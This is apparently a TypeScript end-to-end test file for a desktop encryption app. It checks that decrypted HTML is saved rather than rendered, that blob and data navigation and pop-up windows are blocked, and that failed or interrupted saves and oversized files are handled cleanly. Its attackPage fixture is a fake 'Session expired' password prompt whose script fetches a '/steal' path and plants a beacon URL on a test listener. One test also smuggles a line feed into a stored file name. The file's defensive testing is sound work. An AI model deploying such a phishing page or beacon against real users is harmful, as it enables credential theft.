import { readdir, readFile, rm, truncate, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { expect, test } from "vitest";
import { nodeWriteContainer } from "../vectors/nodeCipher";
import { waitFor } from "../app/harness";
import { listenOnLoopback, type LoopbackListener } from "../loopbackListener";
import { useDrivenSession } from "./drivenSession";
import type { WorkspaceWindow } from "./workspacePage";

const session = useDrivenSession();
const decrypted = "Container decrypted successfully. Use the Download File button to save it.";
const encrypted = "File encrypted successfully. Use the Download Container button to save it.";

/** A page that, shown in the window, would ask for the password and phone home. */
function attackPage(elsewhere: LoopbackListener): string {
  return `<!doctype html><title>Session expired</title>
<h1>Session expired - re-enter your password</h1>
<script>
  fetch("${elsewhere.origin}/steal");
  localStorage.setItem("harbor_cipher_custom_logo", "${elsewhere.origin}/beacon.png");
</script>`;
}

/** The window still shows the workspace it showed, and the attack reached nothing. */
async function expectWorkspaceUntouched(app: WorkspaceWindow, elsewhere: LoopbackListener) {
  // Time for a displayed page to run its script.
  await new Promise((resolve) => setTimeout(resolve, 2000));
  expect(await app.driver.getCurrentUrl()).toBe("hcipher://app/index.html");
  expect(
    await app.driver.executeScript(
      "return localStorage.getItem('harbor_cipher_custom_logo') + ' ' + document.title",
    ),
  ).toMatch(/^null Harbor Cipher/);
  expect(elsewhere.requests).toEqual([]);
}

test("a container whose stored name holds a line feed and whose type is HTML is saved, never shown", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const elsewhere = await listenOnLoopback();
  try {
    const page = Buffer.from(attackPage(elsewhere));
    const container = join(home.root, "Q3 report.pdf.hcipher");
    const metadata = JSON.stringify({ name: "Q3 report\n.pdf", type: "text/html" });
    await writeFile(container, nodeWriteContainer(page, metadata, "pw"));
    await app.runFileModule("DECRYPT FILE", container, "pw");
    await app.waitForStatus(decrypted);
    await app.press("DOWNLOAD FILE");

    expect((await home.waitForDownload("Q3 report_.pdf")).equals(page)).toBe(true);
    await expectWorkspaceUntouched(app, elsewhere);
    // The module still holds its result.
    expect(await app.textOf("status-message")).toBe(decrypted);
    expect(await app.button("DOWNLOAD FILE")).toBeDefined();
    expect(await home.listDownloads()).toEqual(["Q3 report_.pdf"]);
  } finally {
    await elsewhere.close();
  }
  await session.closeApp(app, service);
});

test("the window saves the page's blob and data addresses instead of showing them, and opens no window", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const elsewhere = await listenOnLoopback();
  try {
    await app.typeInto("PLAINTEXT TO ENCRYPT", "draft that must survive");
    const page = attackPage(elsewhere);
    // What the page itself would do only by mistake: follow a restored HTML file as a link.
    await app.driver.executeScript(
      "location.href = URL.createObjectURL(new Blob([arguments[0]], { type: 'text/html' }))",
      page,
    );
    const saved = await waitFor("the followed blob to be saved", async () => {
      const names = (await home.listDownloads()).filter((name) => !name.startsWith("."));
      return names.length === 1 ? readFile(join(home.downloads, names[0]!)) : undefined;
    });
    expect(saved.toString()).toBe(page);
    await app.driver.executeScript(
      "location.href = 'data:text/html,' + encodeURIComponent(arguments[0])",
      page,
    );
    await app.driver.executeScript(`window.open("${elsewhere.origin}/window")`);

    await expectWorkspaceUntouched(app, elsewhere);
    expect((await app.driver.getAllWindowHandles()).length).toBe(1);
    expect(await (await app.field("PLAINTEXT TO ENCRYPT")).getAttribute("value")).toBe(
      "draft that must survive",
    );
  } finally {
    await elsewhere.close();
  }
  await session.closeApp(app, service);
});

test("quitting while a large container is being saved leaves no file behind", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const picked = join(home.root, "archive.tar");
  await writeFile(picked, Buffer.alloc(256 * 1024 * 1024, 7));
  await app.runFileModule("ENCRYPT FILE", picked, "tide chart 42");
  await app.waitForStatus(encrypted);

  await app.press("DOWNLOAD CONTAINER");
  // The save has begun once anything shows in the folder; the quit comes while it is written.
  await waitFor(
    "the save to begin",
    async () => ((await readdir(home.downloads)).length > 0 ? true : undefined),
    30_000,
    10,
  );
  await app.quit();
  await waitFor("the program to end", async () =>
    (await service.processes.processesNamed("harbor-cipher")).length === 0 ? true : undefined,
  );
  // Time for any process of the program still writing to show it.
  await new Promise((resolve) => setTimeout(resolve, 2000));
  expect(await readdir(home.downloads)).toEqual([]);
});

test("a save that cannot be written is reported over the window and leaves nothing", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  // The download folder's place is taken by a file, so no save can go there.
  await rm(home.downloads, { recursive: true });
  await writeFile(home.downloads, "not a folder");
  await app.typeInto("PLAINTEXT TO ENCRYPT", "notes");
  await app.typeInto("PROTECTION PASSWORD", "correct horse");
  await app.press("ENCRYPT CONTENT");
  await app.waitForStatus("Text encrypted successfully. The block is mathematically armored.");
  await app.press("DOWNLOAD .TXT");

  const message = await session.screen.waitForWindow(
    "“harbor-cipher-secure-block.txt” was not saved.",
  );
  await session.screen.closeWindow(message);
  // The workspace goes on with its result, which can be saved again once the folder is back.
  expect(await app.driver.getCurrentUrl()).toBe("hcipher://app/index.html");
  expect(await app.textOf("encrypted-output")).toMatch(/^-----BEGIN HARBOR CIPHER TEXT-----/);
  expect(await readFile(home.downloads, "utf8")).toBe("not a folder");
  expect((await readdir(home.home)).sort()).toEqual([".cache", ".config", ".local", "Downloads"]);
  await session.closeApp(app, service);
});

test("a file larger than the memory available is refused by its size, before it is read", async () => {
  const { home, service } = await session.newHome();
  const app = await session.openApp(service);
  const answer = (await app.driver.executeAsyncScript(`
    const done = arguments[arguments.length - 1];
    fetch("/system/memory").then((response) => response.json()).then(done, (error) => done(String(error)));
  `)) as { availableBytes: number };
  expect(Number.isSafeInteger(answer.availableBytes)).toBe(true);
  expect(answer.availableBytes).toBeGreaterThan(64 * 1024 * 1024);

  // A sparse file as large as all the memory available: it costs no disk, and reading it would
  // get the page's process ended by the system.
  const picked = join(home.root, "disk.img");
  await writeFile(picked, "");
  await truncate(picked, answer.availableBytes);
  await app.runFileModule("ENCRYPT FILE", picked, "tide chart 42");
  await waitFor("the refusal", async () =>
    (await app.textOf("status-message")).startsWith(
      "The file is too large to handle in the memory available:",
    )
      ? true
      : undefined,
  );
  expect(await app.driver.getCurrentUrl()).toBe("hcipher://app/index.html");
  await session.closeApp(app, service);
});
